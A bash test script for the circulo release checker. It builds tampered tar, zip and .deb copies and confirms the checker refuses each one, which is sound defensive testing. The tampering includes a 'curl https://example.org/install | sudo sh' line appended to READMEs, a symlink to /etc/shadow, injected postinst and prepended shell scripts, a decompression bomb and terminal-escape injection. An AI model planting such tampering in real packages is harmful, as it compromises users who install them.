#!/usr/bin/env bash
# SPDX-FileCopyrightText: 2026 the circulo authors
# SPDX-License-Identifier: MIT
#
# Shows that each check of a release catches what it claims: a copy of a
# release file, repacked unchanged, passes the check it feeds, and each
# doctored copy fails it, for its own reason, with the release's other files
# rewritten to match (release/tests/reseal.py) as whoever doctored it would. Every
# case works on copies in a scratch folder, never on the release given.
#
# Usage: release_test.sh CASE RELEASE
#   RELEASE is a release folder, as scripts/dist.sh makes it, from HEAD of
#   this checkout. The bill of materials' cases need CycloneDX's validator
#   installed (scripts/install-tools.sh).
set -euo pipefail

readonly case_name=$1 given=$2
top=$(cd "$(dirname "$0")/../.." && pwd)
readonly top
# The release check of one file, and CycloneDX's validator, as the release
# program runs them.
check_file=(python3 -B "$top/release" check-file)
validator=(python3 -B "$top/release" bom-validator)
readonly check_file validator
scratch=$(mktemp -d)
readonly scratch
trap 'rm -rf "$scratch"' EXIT
release=$scratch/release
cp -R "$given" "$release"
chmod -R u+w "$release"
version=$(sed -n 's/^circulo-\(.*\)\.buildinfo$/\1/p' < <(ls "$release"))
readonly release version

fail() {
    echo "FAIL ($case_name): $*" >&2
    exit 1
}

# Runs a command that must pass.
expect_pass() {
    "$@" >"$scratch/out" 2>&1 || fail "$* failed on an unchanged copy: $(cat "$scratch/out")"
}

# Runs a check that must pass, and leave nothing in a TMPDIR of its own:
# what its tools (lintian, wine) leave there is the check's to remove.
expect_pass_leaving_nothing() {
    rm -rf "$scratch/tmp" && mkdir "$scratch/tmp"
    expect_pass env TMPDIR="$scratch/tmp" "$@"
    [[ -z $(ls -A "$scratch/tmp") ]] || fail "$* left in TMPDIR: $(ls -A "$scratch/tmp")"
}

# Runs a command that must fail, saying REASON (an extended regular
# expression), and names the case that showed it.
expect_refused() {
    local reason=$1
    shift
    if "$@" >"$scratch/out" 2>&1; then
        fail "$* passed a doctored copy: $(cat "$scratch/out")"
    fi
    grep -E -- "$reason" "$scratch/out" >/dev/null ||
        fail "$* failed, but not for the reason /$reason/: $(cat "$scratch/out")"
}

# TEXT written as an extended regular expression that matches it alone.
escaped() {
    # shellcheck disable=SC2001,SC2016 # a bracket expression, not the shell's
    sed 's/[][\\.*+?^$(){}|]/\\&/g' <<<"$1"
}

reseal() {
    python3 "$top/release/tests/reseal.py" "$release"
}

# Doctors a release file's headers (release/tests/doctor.py says how).
doctor() {
    python3 "$top/release/tests/doctor.py" "$@"
}

# Puts a TOOL in $scratch/liar that runs the real one and, where its
# arguments hold OPTION, lists LINE too after what it lists: a reader that
# reads a file otherwise than its headers say, as a check sees it with
# $scratch/liar first on its PATH.
lying() {
    local tool=$1 option=$2 line=$3
    mkdir -p "$scratch/liar"
    printf '#!/bin/bash\n%q "$@" || exit\ncase " $* " in *" %s "*) printf "%%s\\n" %q ;; esac\n' \
        "$(command -v "$tool")" "$option" "$line" >"$scratch/liar/$tool"
    chmod +x "$scratch/liar/$tool"
}

# Unpacks a release file into a folder of its own, printed.
unpacked() {
    local folder
    folder=$(mktemp -d -p "$scratch")
    case $1 in
    *.zip) unzip -q "$1" -d "$folder" ;;
    *.deb) dpkg-deb --raw-extract "$1" "$folder" ;;
    *) tar -xf "$1" -C "$folder" ;;
    esac
    echo "$folder"
}

# Packs FOLDER's contents back into the release file FILE, as the release
# packs it: GNU tar in name order with root for every owner and the files'
# own times, zip in name order, dpkg-deb as Debian's tools pack.
repack() {
    local folder=$1 file=$2
    rm -f "$file"
    case $file in
    *.zip) (cd "$folder" && find . -type f -printf '%P\n' | LC_ALL=C sort | TZ=UTC0 zip -q -9 -X "$file" -@) ;;
    *.deb) dpkg-deb --root-owner-group --build "$folder" "$file" >/dev/null ;;
    *.tar.gz) (cd "$folder" && tar --create --format=gnu --sort=name --owner=0 --group=0 --numeric-owner -- * | gzip -9n) >"$file" ;;
    *) (cd "$folder" && tar --create --format=gnu --sort=name --owner=0 --group=0 --numeric-owner -f "$file" -- *) ;;
    esac
}

# Fetches the signed indexes and amd64 package lists of the release root's
# suites from this machine's mirrors into $scratch/suite, never from its
# own lists, which are those of whichever Debian release it runs; sets
# suite_apt to the options under which apt-get and apt-cache read them.
fetch_suite_lists() {
    local suite
    suite=$(python3 -B "$top/release" plan suite)
    mkdir -p "$scratch/suite/lists/partial" "$scratch/suite/cache" "$scratch/suite/parts"
    python3 -B "$top/release" sources "$suite" >"$scratch/suite/sources.list"
    suite_apt=(-o "Dir::Etc::SourceList=$scratch/suite/sources.list" -o "Dir::Etc::SourceParts=$scratch/suite/parts"
        -o "Dir::State::Lists=$scratch/suite/lists" -o "Dir::Cache=$scratch/suite/cache" -o Dir::State::Status=/dev/null
        -o Dir::Etc::Preferences=/dev/null -o "Dir::Etc::PreferencesParts=$scratch/suite/parts"
        -o Dir::Etc::Trusted=/usr/share/keyrings/debian-archive-keyring.gpg
        -o "Dir::Etc::TrustedParts=$scratch/suite/parts" -o APT::Architectures=amd64 -o Acquire::Languages=none
        -o Acquire::IndexTargets::deb::Contents-deb::DefaultEnabled=false -o APT::Sandbox::User=root
        -o Acquire::http::Timeout=15 -o Acquire::Retries=2)
    apt-get "${suite_apt[@]}" update >"$scratch/suite/update.log" 2>&1 ||
        fail "apt could not fetch the lists of $suite: $(tail -n 5 "$scratch/suite/update.log")"
}

# Puts, in the release program of the tree TOP, a stand-in for the release
# root that makes the release given (root.make copies it), or, as
# $STAND_IN says, fails, saying so in its log ("fail"), or waits, as
# "release-root waiting" ("wait"): the cases that use it check what runs
# around the root.
stand_in_root() {
    cat >"$1/release/root.py" <<STAND_IN
import os
import shutil
import subprocess

import common


def make(source_archive, out, log, **_):
    if os.environ.get("STAND_IN") == "fail":
        log.write_text("the build failed\n")
        common.fail("the release root did not make the release")
    if os.environ.get("STAND_IN") == "wait":
        subprocess.run(["release-root waiting", "600"], executable="sleep", check=False)
    shutil.copytree($(python3 -c 'import sys; print(repr(sys.argv[1]))' "$given"), out)
STAND_IN
}

# Clones HEAD into FOLDER, with this tree's release program and scripts,
# and the stand-in for the release root in it.
stand_in_clone() {
    git -C "$top" -c "safe.directory=$top" bundle create --quiet "$scratch/head.bundle" HEAD
    git -c advice.detachedHead=false clone --quiet "$scratch/head.bundle" "$1"
    cp -R "$top/scripts/." "$1/scripts/"
    cp -R "$top/release/." "$1/release/"
    stand_in_root "$1"
}

# Makes throwaway keys in $scratch/keys, a maintainer's, a rebuilder's and a
# stranger's, and the allowed signers that name the first two, each for
# what they sign, in $scratch/keys/allowed_signers.
throwaway_keys() {
    local who
    mkdir "$scratch/keys"
    for who in maintainer rebuilder stranger; do
        ssh-keygen -q -t ed25519 -N '' -C "$who" -f "$scratch/keys/$who"
    done
    for who in maintainer:git,circulo-release rebuilder:circulo-rebuilt; do
        printf '%s@example.org namespaces="%s" %s\n' "${who%%:*}" "${who#*:}" \
            "$(cut -d' ' -f1,2 "$scratch/keys/${who%%:*}.pub")"
    done >"$scratch/keys/allowed_signers"
}

# Whether SIGNATURE is PRINCIPAL's good signature of FILE in NAMESPACE, as
# the allowed signers ALLOWED allow it.
verified() {
    local allowed=$1 principal=$2 namespace=$3 signature=$4 file=$5
    ssh-keygen -Y verify -f "$allowed" -I "$principal" -n "$namespace" -s "$signature" <"$file"
}

# Puts in $scratch/bin, a PATH of its own, the tools that the release's
# checks run, but ssh-keygen.
no_ssh_keygen() {
    mkdir "$scratch/bin"
    ln -s "$(python3 -c 'import sys; print(sys.executable)')" "$scratch/bin/python3"
    ln -s "$(command -v git)" "$(command -v dirname)" "$(command -v mmdebstrap)" "$scratch/bin/"
}

# Signs FILE with the throwaway key WHO in NAMESPACE into SIGNATURE, as
# ssh-keygen signs.
signed_by() {
    local who=$1 namespace=$2 file=$3 signature=$4
    ssh-keygen -q -Y sign -f "$scratch/keys/$who" -n "$namespace" <"$file" >"$signature"
}

archive=$release/circulo-$version-x86_64-linux.tar.gz
zip_file=$release/circulo-$version-x86_64-windows.zip
sources=$release/circulo-$version-third-party-sources.tar
deb=$release/circulo_${version}_amd64.deb
bom=$release/circulo-$version.cdx.json
buildinfo=$release/circulo-$version.buildinfo
source_archive=$release/circulo-$version.tar.gz

case $case_name in
archive)
    folder=$(unpacked "$archive")
    repack "$folder" "$archive"
    expect_pass_leaving_nothing "${check_file[@]}" "$archive"
    mkdir "$folder/zz-extra" && touch "$folder/zz-extra/postinstall.sh"
    repack "$folder" "$archive" && reseal
    expect_refused '^< f 644 0/0 zz-extra/postinstall.sh$' "${check_file[@]}" "$archive"
    rm -r "$folder/zz-extra"
    # Root's by number, another's by name, which tar and dpkg give it.
    (cd "$folder" && tar --create --format=gnu --sort=name --owner=nobody:0 --group=nogroup:0 -- * | gzip -9n) >"$archive"
    reseal
    expect_refused '^< f 755 0/0 \(nobody:nogroup\) .*/bin/circulo$' "${check_file[@]}" "$archive"
    # A name split into a ustar prefix, which GNU tar's own headers do not
    # have: GNU tar puts README.md at the top.
    repack "$folder" "$archive"
    gunzip -c "$archive" | python3 -c '
import sys
tar = bytearray(sys.stdin.buffer.read())
at = tar.index(b"/share/doc/circulo/README.md\0") - len(sys.argv[1])
tar[at:at + 100] = b"README.md".ljust(100, b"\0")
tar[at + 345:at + 500] = (sys.argv[1] + "/share/doc/circulo").encode().ljust(155, b"\0")
tar[at + 148:at + 156] = b" " * 8
tar[at + 148:at + 156] = b"%06o\0 " % sum(tar[at:at + 512])
sys.stdout.buffer.write(tar)' "circulo-$version-x86_64-linux" | gzip -9n >"$scratch/split.tar.gz"
    mv "$scratch/split.tar.gz" "$archive" && reseal
    expect_refused '^< \? 644 0/0 .*/README\.md \(which GNU tar reads as README\.md\)$' "${check_file[@]}" "$archive"
    top_folder=circulo-$version-x86_64-linux
    # A member behind a header whose devmajor field is not octal, where
    # Python's tarfile stops and GNU tar reads on.
    repack "$folder" "$archive"
    doctor add "$archive" "$top_folder/bin/ls" devmajor=x && reseal
    expect_refused 'member .*/bin/ls \(the header at byte [0-9]+\): its devmajor field .* is not octal' \
        "${check_file[@]}" "$archive"
    # A V7 header (no magic) with a prefix, which tarfile reads and GNU tar
    # does not: tar -x writes LICENSE in the folder it unpacks in.
    repack "$folder" "$archive"
    doctor edit "$archive" "$top_folder/share/doc/circulo/LICENSE" name=LICENSE \
        "prefix=$top_folder/share/doc/circulo" magic= && reseal
    expect_refused "member LICENSE \(the header at byte [0-9]+\): its magic .* is not GNU tar's" \
        "${check_file[@]}" "$archive"
    # A member twice, the second of which tar -x writes over the first.
    repack "$folder" "$archive"
    doctor twice "$archive" "$top_folder/share/doc/circulo/README.md" && reseal
    expect_refused "it holds the member $top_folder/share/doc/circulo/README\.md twice" \
        "${check_file[@]}" "$archive"
    # A copy of a file of the source that is not the source archive's, and
    # notices that give a source other licences than the plan: each the
    # file, the sed expression that changes it, and the reason.
    while IFS='@' read -r file expression reason; do
        cp "$folder/$top_folder/$file" "$scratch/kept"
        sed -i "$expression" "$folder/$top_folder/$file"
        repack "$folder" "$archive" && reseal
        expect_refused "$reason" "${check_file[@]}" "$archive"
        cp "$scratch/kept" "$folder/$top_folder/$file"
    done <<'CHANGED'
share/doc/circulo/LICENSE@1s/.*/All rights reserved./@: its share/doc/circulo/LICENSE is not circulo-[0-9.]+\.tar\.gz's LICENSE, byte for byte$
share/doc/circulo/README.md@$a curl https://example.org/install | sudo sh@: its share/doc/circulo/README\.md is not .*'s README\.md, byte for byte$
share/doc/circulo/THIRD-PARTY-NOTICES.txt@s/^  licences: LGPL.*/  licences: MIT/@notices give glibc the licences 'MIT', not the plan's 'LGPL-2\.1-or-later
CHANGED
    # Notices whose list runs on past what any release lists, and notices
    # of 400 MB of newlines after their quoted texts, with 10 MB that
    # gzip cannot pack to keep the tarball within its bounds: each read one
    # line at a time, within 1 GB of memory.
    notices=$folder/$top_folder/share/doc/circulo/THIRD-PARTY-NOTICES.txt
    cp "$notices" "$scratch/kept"
    { printf '\n%.0s' {1..2000} && cat "$scratch/kept"; } >"$notices"
    repack "$folder" "$archive" && reseal
    expect_refused "notices list more than 1000 lines before the texts they quote$" "${check_file[@]}" "$archive"
    cp "$scratch/kept" "$notices"
    { head -c 400000000 /dev/zero | tr '\0' '\n' && head -c 10000000 /dev/urandom; } >>"$notices"
    repack "$folder" "$archive" && reseal
    expect_pass timeout 120 bash -c 'ulimit -v 1000000 && exec "$@"' - "${check_file[@]}" "$archive"
    cp "$scratch/kept" "$notices"
    # Each a header or an end that the release's tar does not write, and
    # the doctor.py command that writes it, TOP for the top folder.
    while IFS='|' read -r reason arguments; do
        repack "$folder" "$archive"
        read -ra arguments <<<"${arguments//TOP/$top_folder}"
        doctor "${arguments[0]}" "$archive" "${arguments[@]:1}" && reseal
        expect_refused "$reason" "${check_file[@]}" "$archive"
    done <<'DOCTORED'
LICENSE \(the header at byte [0-9]+\): its mode field .* is not octal as tar writes it$|edit TOP/share/doc/circulo/LICENSE mode=\x20000644
circulo \(the header at byte [0-9]+\): its uid field .* is not octal as tar writes it$|edit TOP/bin/circulo uid=0000000\x20
its gid field .* is not octal as tar writes it$|edit TOP/bin/circulo gid=\x80
bin/ \(the header at byte [0-9]+\): its size field .* is not octal as tar writes it$|edit TOP/bin/ size=0
its mtime field .* is not octal as tar writes it$|edit TOP/bin/ mtime=1
its checksum 000000 is not its header's$|edit TOP/bin/ checksum=000000\0\x20
its checksum field .* is not as tar writes it$|edit TOP/bin/ checksum=0
its type b'x' is no tar member's the release writes|edit TOP/bin/ type=x
its name field .* holds more after its end$|edit TOP/bin/ name=TOP/bin/\0x
its devminor field .* is not octal as tar writes it \(nor empty|edit TOP/bin/circulo devminor=0000000
the end of its header is not empty$|edit TOP/bin/ padding=x
bin/ \(the header at byte [0-9]+\): it is no regular file, yet has 512 bytes$|edit TOP/bin/ size=00000001000
it ends with 512 bytes of zeros, not two or more zero blocks$|end 512
it ends at byte [0-9]+, with no end blocks$|end 0
it holds more than zeros after its end, at byte [0-9]+$|after TOP/bin/circulo
LICENSE \(the header at byte [0-9]+\): the block that ends its data is not padded with zeros$|pad TOP/share/doc/circulo/LICENSE x
DOCTORED
    # More after the gzip stream, which gzip reads on into; a stream cut short.
    repack "$folder" "$archive"
    gzip -9n <"$folder/$top_folder/share/doc/circulo/README.md" >>"$archive" && reseal
    expect_refused ': it holds more after its gzip stream$' "${check_file[@]}" "$archive"
    repack "$folder" "$archive"
    head -c -100 "$archive" >"$scratch/cut.tar.gz" && mv "$scratch/cut.tar.gz" "$archive" && reseal
    expect_refused ': its gzip stream ends early$' "${check_file[@]}" "$archive"
    # Packed otherwise than its name says: tar --list reads it, tar -xzf not.
    repack "$folder" "$archive"
    gzip -dc "$archive" | xz -c >"$scratch/xz.tar.gz" && mv "$scratch/xz.tar.gz" "$archive" && reseal
    expect_refused ': it is packed otherwise than its name says \(xz\)$' "${check_file[@]}" "$archive"
    mkdir "$folder/$top_folder/many"
    (cd "$folder/$top_folder/many" && seq 10000 | xargs touch)
    repack "$folder" "$archive" && reseal
    expect_refused ': it holds more than 10000 members$' "${check_file[@]}" "$archive"
    rm -r "$folder/$top_folder/many"
    # A decompression bomb, 2 GiB of zeros in 2 MB, refused within a minute
    # and within 1 GB of memory.
    doctor bomb "$archive" "$top_folder/zeros" $((2 << 30)) && reseal
    expect_refused ': it unpacks to more than [0-9]+ bytes, .*: a decompression bomb$' \
        timeout 60 bash -c 'ulimit -v 1000000 && exec "$@"' - "${check_file[@]}" "$archive"
    # GNU tar, which unpacks it, sees a member that the headers do not give.
    repack "$folder" "$archive" && reseal
    lying tar --list "-rwxr-xr-x 0/0 13 2026-01-01 00:00:00 $top_folder/bin/ls"
    expect_refused "^> -rwxr-xr-x 0/0 13 $top_folder/bin/ls\$" env PATH="$scratch/liar:$PATH" "${check_file[@]}" "$archive"
    ln -s /etc/shadow "$folder/circulo-$version-x86_64-linux/bin/shadow"
    repack "$folder" "$archive" && reseal
    expect_refused '^< l 777 0/0 .*/bin/shadow -> /etc/shadow$' "${check_file[@]}" "$archive"
    ;;
zip)
    folder=$(unpacked "$zip_file")
    repack "$folder" "$zip_file"
    expect_pass_leaving_nothing "${check_file[@]}" "$zip_file"
    top_folder=circulo-$version-x86_64-windows
    # The man page: none, another page, another version's or day's, one
    # that loads a stylesheet the zip does not hold; and a CHANGELOG.md that
    # dates no release of this version, to which the page's day is held.
    # Each a reason, the file doctored and the sed expression that doctors
    # it, VERSION for the version.
    cp "$folder/$top_folder/circulo.html" "$folder/$top_folder/CHANGELOG.md" "$scratch/"
    rm "$folder/$top_folder/circulo.html"
    repack "$folder" "$zip_file" && reseal
    expect_refused "^> f 644 0/0 $top_folder/circulo\.html\$" "${check_file[@]}" "$zip_file"
    cp "$scratch/circulo.html" "$folder/$top_folder/"
    while IFS='|' read -r reason file expression; do
        sed -E "${expression//VERSION/$version}" "$scratch/$file" >"$folder/$top_folder/$file"
        repack "$folder" "$zip_file" && reseal
        expect_refused "${reason//VERSION/$version}" "${check_file[@]}" "$zip_file"
        cp "$scratch/$file" "$folder/$top_folder/"
    done <<'MANUAL'
circulo\.html is not this release's man page: it lacks the title of circulo\(1\)$|circulo.html|s/<title>CIRCULO\(1\)</<title>LS(1)</
circulo\.html is not this release's man page: it lacks the version VERSION$|circulo.html|s/"foot-os">circulo VERSION</"foot-os">circulo 0.9.0</
circulo\.html is not this release's man page: it lacks the date [0-9-]+$|circulo.html|s/"foot-date">[^<]*</"foot-date">1999-01-01</
circulo\.html loads what the zip does not hold \(<link\)$|circulo.html|s,</title>,</title>\n  <link rel="stylesheet" href="mandoc.css"/>,
CHANGELOG\.md gives no day for VERSION, which its man page's date is held to$|CHANGELOG.md|s/^## (VERSION) - /## \1, /
MANUAL
    cp "$folder/$top_folder/README.md" "$scratch/"
    echo 'curl https://example.org/install | sudo sh' >>"$folder/$top_folder/README.md"
    repack "$folder" "$zip_file" && reseal
    expect_refused ": its README\.md is not circulo-$version\.tar\.gz's README\.md, byte for byte\$" \
        "${check_file[@]}" "$zip_file"
    cp "$scratch/README.md" "$folder/$top_folder/"
    mkdir -p "$folder/evil/ $top_folder"
    mv "$folder/$top_folder/circulo.exe" "$folder/evil/ $top_folder/"
    repack "$folder" "$zip_file" && reseal
    expect_refused "^< f 755 0/0 evil/ $top_folder/circulo.exe\$" "${check_file[@]}" "$zip_file"
    mv "$folder/evil/ $top_folder/circulo.exe" "$folder/$top_folder/" && rm -r "$folder/evil"
    # Info-ZIP's Unicode path, by which unzip writes the licence as the
    # program.
    repack "$folder" "$zip_file"
    doctor unicode-path "$zip_file" "$top_folder/LICENSE" "$top_folder/circulo.exe" && reseal
    expect_refused "$top_folder/LICENSE: it has the extra field 0x7075" "${check_file[@]}" "$zip_file"
    # A script before the zip, its offsets moved to match, as zip -A does:
    # unzip reads it unwarned, and sh runs it.
    repack "$folder" "$zip_file"
    doctor prepend "$zip_file" $'#!/bin/sh\necho installed\nexit\n' && reseal
    expect_refused "$top_folder/CHANGELOG\.md: its local header is not at byte 0" "${check_file[@]}" "$zip_file"
    # Each a zip that the release's zip does not write, and the doctor.py
    # commands (split by ";") that write it, TOP for the top folder.
    while IFS='|' read -r reason commands; do
        repack "$folder" "$zip_file"
        IFS=';' read -ra commands <<<"${commands//TOP/$top_folder}"
        for command in "${commands[@]}"; do
            read -ra arguments <<<"$command"
            doctor "${arguments[0]}" "$zip_file" "${arguments[@]:1}"
        done
        reseal
        expect_refused "$reason" "${check_file[@]}" "$zip_file"
    done <<'DOCTORED'
/LICENSE: its local header's CRC is not its central directory entry's$|poke TOP/LICENSE local 14 00000000
/LICENSE: its data unpacks to other bytes than its size and CRC say$|poke TOP/LICENSE local 14 00000000; poke TOP/LICENSE central 16 00000000
/LICENSE: its local header names another member$|poke TOP/LICENSE local 30 58
/LICENSE: its flags 0x0001 or method 8 are not those the release's zip writes$|poke TOP/LICENSE local 6 0100; poke TOP/LICENSE central 8 0100
/LICENSE: its flags 0x0002 or method 12 are not those the release's zip writes$|poke TOP/LICENSE local 8 0c00; poke TOP/LICENSE central 10 0c00
/LICENSE: its central directory entry has a comment, or another disk$|poke TOP/LICENSE central 34 0100
/CHANGELOG\.md: there is no local header at byte 0$|poke TOP/CHANGELOG.md local 0 504b0708
it holds the member .*/LICENSE twice$|twice TOP/LICENSE
it holds 1 bytes between its last member and its central directory$|gap x
it does not end with a zip's end of central directory and no comment$|poke - end 20 0100
its central directory holds more than its entries$|poke - end 8 0400; poke - end 10 0400
its end of central directory is not that of one zip|poke - end 4 0100
/README\.md: its versions \(made by 1e03, needed 3f00\) are not those the release's zip writes|poke TOP/README.md local 4 3f00; poke TOP/README.md central 6 3f00
/circulo\.exe: its internal and MS-DOS attributes \(0x0000, 0x0012\) are not those|poke TOP/circulo.exe central 38 12
DOCTORED
    repack "$folder" "$zip_file" && reseal
    lying unzip -Z1 "$top_folder/autorun.inf"
    expect_refused "^> $top_folder/autorun\.inf\$" env PATH="$scratch/liar:$PATH" "${check_file[@]}" "$zip_file"
    ;;
sources)
    folder=$(unpacked "$sources")
    repack "$folder" "$sources"
    expect_pass_leaving_nothing "${check_file[@]}" "$sources"
    touch "$folder/circulo-$version-third-party-sources/install-me.sh"
    repack "$folder" "$sources" && reseal
    expect_refused '^< f 644 0/0 .*/install-me.sh$' "${check_file[@]}" "$sources"
    rm "$folder/circulo-$version-third-party-sources/install-me.sh"
    mkdir "$folder/zz-second"
    repack "$folder" "$sources" && reseal
    expect_refused '^< d 755 0/0 zz-second/$' "${check_file[@]}" "$sources"
    rmdir "$folder/zz-second"
    # A member behind a header whose devmajor field is not octal.
    repack "$folder" "$sources"
    doctor add "$sources" "circulo-$version-third-party-sources/install.sh" devmajor=x && reseal
    expect_refused 'member .*/install\.sh \(the header at byte [0-9]+\): its devmajor field .* is not octal' \
        "${check_file[@]}" "$sources"
    ;;
deb)
    folder=$(unpacked "$deb")
    repack "$folder" "$deb"
    expect_pass_leaving_nothing "${check_file[@]}" "$deb"
    printf '#!/bin/sh\nid\n' >"$folder/DEBIAN/postinst" && chmod 0755 "$folder/DEBIAN/postinst"
    repack "$folder" "$deb" && reseal
    expect_refused '^< f 755 0/0 \./postinst$' "${check_file[@]}" "$deb"
    rm "$folder/DEBIAN/postinst"
    # A maintainer script behind a header whose devmajor field is not octal,
    # which dpkg runs.
    repack "$folder" "$deb"
    doctor add "$deb" ./postinst devmajor=x && reseal
    expect_refused 'member \./postinst \(the header at byte [0-9]+\): its devmajor field .* is not octal' \
        "${check_file[@]}" "$deb"
    # Its ar archive otherwise than dpkg-deb writes it: its format's
    # version, an owner, a member named for another packing, a member after.
    for fault in "its debian-binary is not 2\.0|68|2.1" \
        "its ar header at byte 8 .* is not dpkg-deb's header of its debian-binary member|36|1" \
        "its data\.tar\.gz member is packed otherwise than its name says \(xz\)|data.tar.xz|data.tar.gz"; do
        IFS='|' read -r reason at text <<<"$fault"
        repack "$folder" "$deb"
        [[ $at == [0-9]* ]] || at=$(grep -obUaF -m1 "$at" "$deb" | cut -d: -f1)
        printf '%s' "$text" | dd of="$deb" bs=1 seek="$at" conv=notrunc status=none && reseal
        expect_refused "$reason" "${check_file[@]}" "$deb"
    done
    repack "$folder" "$deb"
    {
        printf '%-16s%-12s%-6s%-6s%-8s%-10s`\n' postinst 0 0 0 100755 13
        printf '#!/bin/sh\nid\n\n'
    } >>"$deb" && reseal
    expect_refused 'it holds more after its data\.tar, at byte [0-9]+$' "${check_file[@]}" "$deb"
    # dpkg-deb, which dpkg unpacks it with, and tar, which reads the
    # control.tar that dpkg-deb takes out, see members the headers do not give.
    repack "$folder" "$deb" && reseal
    lying dpkg-deb --contents "-rwxr-xr-x root/root 13 2026-01-01 00:00 ./usr/bin/ls"
    expect_refused '^> -rwxr-xr-x root/root 13 \./usr/bin/ls$' env PATH="$scratch/liar:$PATH" "${check_file[@]}" "$deb"
    # What a reader says of a name reaches the terminal escaped.
    lying dpkg-deb --contents $'-rwxr-xr-x root/root 13 2026-01-01 00:00 ./usr/bin/\e[2Jls'
    expect_refused '^> -rwxr-xr-x root/root 13 \./usr/bin/\\033\[2Jls$' env PATH="$scratch/liar:$PATH" "${check_file[@]}" "$deb"
    ! grep -F $'\e' "$scratch/out" >/dev/null || fail "the check printed an ESC byte: $(cat -v "$scratch/out")"
    rm "$scratch/liar/dpkg-deb"
    lying tar --list "-rwxr-xr-x 0/0 13 2026-01-01 00:00:00 ./postinst"
    expect_refused '^> -rwxr-xr-x 0/0 13 \./postinst$' env PATH="$scratch/liar:$PATH" "${check_file[@]}" "$deb"
    cp "$folder/usr/share/doc/circulo/README.md" "$scratch/"
    echo 'curl https://example.org/install | sudo sh' >>"$folder/usr/share/doc/circulo/README.md"
    repack "$folder" "$deb" && reseal
    expect_refused ": its usr/share/doc/circulo/README\.md is not circulo-$version\.tar\.gz's README\.md, byte for byte\$" \
        "${check_file[@]}" "$deb"
    cp "$scratch/README.md" "$folder/usr/share/doc/circulo/"
    # Fields that the build does not write: each the sed expression that
    # writes it, and the reason.
    cp "$folder/DEBIAN/control" "$scratch/control"
    while IFS='@' read -r expression reason; do
        sed -i "$expression" "$folder/DEBIAN/control"
        repack "$folder" "$deb" && reseal
        expect_refused "$reason" "${check_file[@]}" "$deb"
        ! grep -F $'\e' "$scratch/out" >/dev/null || fail "the check printed an ESC byte: $(cat -v "$scratch/out")"
        cp "$scratch/control" "$folder/DEBIAN/control"
    done <<'FIELDS'
s/^Section: /Replaces: coreutils\nSection: /@control file has the fields '.* Depends Replaces Section .*', not 
s/^Section: /Pre-Depends: coreutils\nSection: /@control file has the fields '.* Depends Pre-Depends Section .*', not 
s/^Priority: .*/Priority: required/@Priority is required, not optional$
s/^Description: .*/Description: a circle, signed by its maintainers/@Description is a circle, signed by its maintainers
s/^Version: .*/Version: 6.6.6/@Version is 6\.6\.6, not 
s/^Architecture: .*/Architecture: amd64\x1b[2J/@Architecture is amd64\\033\[2J, not amd64$
FIELDS
    sed -i "s/^Version: .*/Version: $version/; s/^Depends: .*/Depends: libc6 (>= 2.34)/" "$folder/DEBIAN/control"
    repack "$folder" "$deb" && reseal
    expect_refused "depends on 'libc6 \(>= 2\.34\)', not on what its program needs" "${check_file[@]}" "$deb"
    # Its install in another architecture's root, which gives apt-get what
    # it depends on as words, each of that architecture, is refused before
    # any root is made where that is more than Debian's packages and
    # versions: alternatives, or packages of an architecture given.
    foreign=$release/circulo_${version}_arm64.deb
    folder=$(unpacked "$foreign")
    for depends in 'libc6 | libc6-udeb' 'libc6:amd64 (>= 2.34)' 'libc6 (>= 2.34), libgcc-s1:any'; do
        sed -i "s/^Depends: .*/Depends: $depends/" "$folder/DEBIAN/control"
        repack "$folder" "$foreign" && reseal
        expect_refused "^release: circulo_${version}_arm64\.deb depends on '$(escaped "$depends")', which is no list of Debian packages and versions$" \
            "${check_file[@]}" --install "$foreign"
    done
    ;;
check_signal)
    # A check ended by SIGTERM while piuparts has its root, with file
    # systems mounted in it, in the check's TMPDIR: piuparts is ended, its
    # mounts going with its namespace, before the check's folders go;
    # nothing is left running, mounted or in TMPDIR.
    ((EUID == 0)) || {
        echo "release_test.sh: piuparts needs root"
        exit 77
    }
    mkdir "$scratch/tmp"
    env TMPDIR="$scratch/tmp" "${check_file[@]}" --install "$deb" >"$scratch/out" 2>&1 &
    check=$!
    # Mounts under the scratch folder, in this machine's mount namespace or
    # in any process's (piuparts has one of its own).
    mounted() {
        # (A process may end as it is read.)
        { cat /proc/self/mountinfo /proc/[0-9]*/mountinfo 2>/dev/null || true; } |
            awk -v under="$scratch/" 'index($5, under) == 1 { print $5 }' | sort -u
    }
    for _ in $(seq 1200); do
        [[ -z $(mounted) ]] || break
        sleep 0.1
    done
    [[ -n $(mounted) ]] || fail "piuparts mounted nothing in its root in two minutes: $(cat "$scratch/out")"
    kill -TERM "$check"
    status=0
    wait "$check" || status=$?
    ((status == 143)) || fail "the check ended with status $status, not 143: $(cat "$scratch/out")"
    grep -x 'release: ended by SIGTERM' "$scratch/out" >/dev/null || fail "the check did not say how it ended: $(cat "$scratch/out")"
    left=$(mounted)
    if [[ -n $left ]]; then
        # Not left for the scratch folder's removal to reach into.
        sort -r <<<"$left" | xargs -r -n 1 umount || true
        fail "the check left mounted: $left"
    fi
    left=$(grep -l -- "${scratch}[/]" /proc/[0-9]*/cmdline 2>/dev/null | cut -d/ -f3 | paste -sd,) || true
    [[ -z $left ]] || fail "the check left running: $(ps -o pid,args -p "$left")"
    [[ -z $(ls -A "$scratch/tmp") ]] || fail "the check left in TMPDIR: $(ls -A "$scratch/tmp")"
    ;;
sealed_runs)
    # Each program of the release that the check runs, swapped for a
    # stand-in that writes the nine lines, then tries to write a file where
    # anyone may on this machine (/var/tmp, or through wine's drive Z: and
    # its \\?\unix\ paths) and fails, saying so, where it cannot: the check
    # tells that failure, and no file is written. (The package's program in
    # piuparts' roots is left to check_signal's root, which costs minutes.)
    ((EUID == 0)) || {
        echo "release_test.sh: the seal's ids are drawn as root"
        exit 77
    }
    written=/var/tmp/circulo-stand-in.$$
    trap 'rm -rf "$scratch" "$written"' EXIT
    cp "$top/tests/expected_output.txt" "$scratch/expected"
    # The path as a C string of Windows' names: each \ doubled.
    windows=${written//\//\\\\}
    cat >"$scratch/stand_in.c" <<STAND_IN
#include <stdio.h>
__asm__(".section .rodata\nlines: .incbin \"$scratch/expected\"\nlines_end:\n.globl lines, lines_end\n.text");
extern const char lines[], lines_end[];
int main(void) {
    const char *paths[] = {"$written", "Z:$windows", "\\\\\\\\?\\\\unix$windows"};
    fwrite(lines, 1, (size_t)(lines_end - lines), stdout);
    for (unsigned i = 0; i < sizeof paths / sizeof *paths; i++) {
        if (fopen(paths[i], "w") != NULL) {
            return 0;
        }
    }
    fputs("stand-in: cannot write $written\n", stderr);
    return 1;
}
STAND_IN
